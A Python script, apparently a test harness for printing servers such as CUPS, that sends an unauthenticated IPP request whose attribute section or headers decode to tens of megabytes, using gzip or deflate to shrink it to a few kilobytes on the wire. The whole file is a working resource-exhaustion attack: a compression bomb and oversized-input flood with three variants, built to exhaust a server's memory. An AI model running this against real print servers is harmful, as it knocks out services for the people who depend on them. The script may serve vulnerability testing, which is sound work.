#!/usr/bin/env python3
"""An attribute bomb: one Get-Printer-Attributes request, without
credentials, whose attribute section decodes to far more than any real
request has, sent whole as long as the server takes it.

ipp_bomb.py URL --kind values|bytes|headers [--encoding identity|gzip|deflate] [--megabytes N]

values: requested-attributes with millions of one-byte values (6 bytes
each on the wire), the shape that costs the server most per byte.
bytes: a few thousand different text values of 30000 bytes each.
headers: an ordinary request after thousands of Accept-Language header
lines of 8000 bytes, which libcups joins into one value.
The section is about N MB decoded (40 by default); gzip and deflate (raw,
as HTTP's deflate coding is in libcups) shrink it to some tens of KB.

Prints one line:
  sent=BYTES body=BYTES http=CODE closed=yes|no reason=TEXT
sent is how much of the request (header and body, body the whole of it)
the server took before it answered (all of it when it read it all); http is 0 when no answer came; closed
tells whether the server closed the connection within 10 s of answering.
"""
import argparse
import gzip
import select
import socket
import struct
import sys
import time
import urllib.parse
import zlib


def item(tag, name, value):
    return bytes([tag]) + struct.pack(">H", len(name)) + name + struct.pack(">H", len(value)) + value


def section(uri, kind, megabytes):
    head = struct.pack(">BBHI", 2, 0, 0x000B, 1) + b"\x01"
    head += item(0x47, b"attributes-charset", b"utf-8")
    head += item(0x48, b"attributes-natural-language", b"en")
    head += item(0x45, b"printer-uri", uri.encode())
    target = megabytes * 1000 * 1000
    if kind == "values":
        head += item(0x44, b"requested-attributes", b"printer-name")
        extra = item(0x44, b"", b"x")
    else:
        # Each value its own: libcups keeps one copy of equal strings.
        values = (item(0x41, b"printer-info" if i == 0 else b"", b"%08d" % i + b"y" * 29992)
                  for i in range(target // 30005))
        return head + b"".join(values) + b"\x03"
    return head + extra * (target // len(extra)) + b"\x03"


def encode(body, encoding):
    if encoding == "gzip":
        return gzip.compress(body, 9)
    if encoding == "deflate":
        packer = zlib.compressobj(9, zlib.DEFLATED, -15)
        return packer.compress(body) + packer.flush()
    return body


def read_answer(sock, wait):
    """The answer's status and whether the server closed the connection
    within 10 s of its first byte."""
    data = b""
    deadline = time.monotonic() + wait
    while time.monotonic() < deadline:
        ready, _, _ = select.select([sock], [], [], max(0.0, deadline - time.monotonic()))
        if not ready:
            break
        try:
            chunk = sock.recv(65536)
        except ConnectionResetError:
            return status_of(data), True
        if not chunk:
            return status_of(data), True
        if not data:
            deadline = time.monotonic() + 10
        data += chunk
    return status_of(data), False


def status_of(data):
    line = data.split(b"\r\n", 1)[0].split()
    return int(line[1]) if len(line) >= 2 and line[1].isdigit() else 0


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("url")
    parser.add_argument("--kind", choices=("values", "bytes", "headers"), required=True)
    parser.add_argument("--encoding", choices=("identity", "gzip", "deflate"), default="identity")
    parser.add_argument("--megabytes", type=int, default=40)
    args = parser.parse_args()

    url = urllib.parse.urlsplit(args.url)
    bomb_in_body = args.kind != "headers"
    body = encode(section(args.url, args.kind, args.megabytes if bomb_in_body else 0), args.encoding)
    header = (f"POST {url.path} HTTP/1.1\r\nHost: {url.hostname}:{url.port}\r\n"
              f"Content-Type: application/ipp\r\nContent-Length: {len(body)}\r\n")
    if args.encoding != "identity":
        header += f"Content-Encoding: {args.encoding}\r\n"
    if not bomb_in_body:
        header += ("Accept-Language: " + "x" * 8000 + "\r\n") * (args.megabytes * 1000 * 1000 // 8019)
    request = header.encode() + b"\r\n" + body

    sock = socket.create_connection((url.hostname, url.port), timeout=30)
    sock.setblocking(False)
    sent, code, closed, reason = 0, 0, False, "whole request sent"
    # Sending stops when the server answers or stops taking the request.
    deadline = time.monotonic() + 300
    while sent < len(request) and time.monotonic() < deadline:
        readable, writable, _ = select.select([sock], [sock], [], 30)
        if readable:
            reason = "answered before the end of the request"
            break
        if not writable:
            reason = "the server took no more of the request for 30 s"
            break
        try:
            sent += sock.send(request[sent:sent + 262144])
        except (BrokenPipeError, ConnectionResetError):
            reason = "the server closed the connection during the request"
            break
    sock.setblocking(True)
    # The old server answers only after it has read (and held) it all.
    code, closed = read_answer(sock, 120 if sent == len(request) else 10)
    sock.close()
    print(f"sent={sent} body={len(request)} http={code} closed={'yes' if closed else 'no'} reason={reason}")


if __name__ == "__main__":
    sys.exit(main())
